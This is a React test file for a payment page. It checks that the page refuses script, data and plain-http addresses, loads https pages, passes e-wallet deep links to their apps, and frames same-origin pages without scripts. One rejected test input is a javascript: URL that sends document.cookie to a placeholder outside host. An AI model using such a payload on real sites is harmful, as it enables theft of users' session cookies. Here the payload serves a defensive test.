/*
 * Mounts WebViewPaymentPage in a real navigator and checks what becomes of the server's address:
 * refused, loaded in the device's web view, handed to an app, or framed in a browser. Stubs of the
 * two platform ports record the calls, and the defaults set before each test describe a phone with
 * a web view. The browser case swaps in a port without one.
 */
import { act, render, screen } from "@testing-library/react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { S } from "@/generated/l10n";
import { NavigatorHost, nav } from "@/platform/nav";
import { navigatorState } from "@/platform/navigator_state";
import {
  type InAppBrowser,
  setInAppBrowserForTests,
  type WebViewOptions,
} from "@/platform/ports/in_app_browser";
import { setOutsideLinksForTests } from "@/platform/ports/outside_links";
import { WebViewPaymentPage } from "./web_view_payment_page";

/**
 * Shared by all cases and emptied in beforeEach, so a length of zero proves that the current case
 * opened no web view.
 */
const loaded: WebViewOptions[] = [];
const handedOut = vi.fn(async (_url: string) => true);

beforeEach(async () => {
  navigatorState.reset();
  await S.load("en");
  loaded.length = 0;
  handedOut.mockClear();
  const browser: InAppBrowser = {
    openInApp: async () => {},
    webViewAvailable: () => true,
    openWebView: async (options) => {
      loaded.push(options);
      // DevicePage uses this handle after opening: setVisible once a load stops, and close on
      // unmount while the view is still open.
      return { executeScript: async () => {}, setVisible: async () => {}, close: async () => {} };
    },
  };
  setInAppBrowserForTests(browser);
  setOutsideLinksForTests({ canOpen: async () => true, openExternal: handedOut });
});
afterEach(() => {
  setInAppBrowserForTests(null);
  setOutsideLinksForTests(null);
});

async function openPayment(url: string) {
  render(<NavigatorHost home={<p>home</p>} />);
  await act(async () => {
    // The navigation itself is not awaited; act flushes the render and the effects, where the
    // address is opened or handed out, before a test asserts.
    void nav.to(<WebViewPaymentPage url={url} isConsultation={false} />);
  });
}

describe("the payment page on a phone", () => {
  // Plain http is refused just like the script and data addresses, although the next test loads
  // the same host over https.
  it.each([
    "javascript:fetch('https://x.example/?'+document.cookie)",
    "data:text/html,<form>",
    "http://pay.example/1",
  ])("loads nothing of %j and shows the error page", async (url) => {
    await openPayment(url);
    expect(loaded).toHaveLength(0);
    expect(handedOut).not.toHaveBeenCalled();
    expect(screen.getByTestId("error-server")).toBeInTheDocument();
  });

  it("loads an https page", async () => {
    await openPayment("https://pay.example/v2/pay/1");
    expect(loaded.map((o) => o.url)).toEqual(["https://pay.example/v2/pay/1"]);
  });

  it("hands an e-wallet's own address to its app", async () => {
    await openPayment("gojek://gopay/merchanttransfer?tref=1");
    expect(loaded).toHaveLength(0);
    expect(handedOut).toHaveBeenCalledWith("gojek://gopay/merchanttransfer?tref=1", {
      mode: "externalApplication",
    });
  });

  it("in a browser frames a page of the app's own origin without scripts", async () => {
    setInAppBrowserForTests({
      openInApp: async () => {},
      webViewAvailable: () => false,
      openWebView: async () => {
        throw new Error("no web view");
      },
    });
    await openPayment(`${window.location.origin}/__sandbox/gateway/pay/1`);
    // Split into tokens so that the checks compare whole sandbox flags and not parts of the
    // string.
    const sandbox = screen.getByTestId("payment-frame").getAttribute("sandbox")?.split(" ");
    expect(sandbox).toContain("allow-same-origin");
    expect(sandbox).not.toContain("allow-scripts");
  });
});
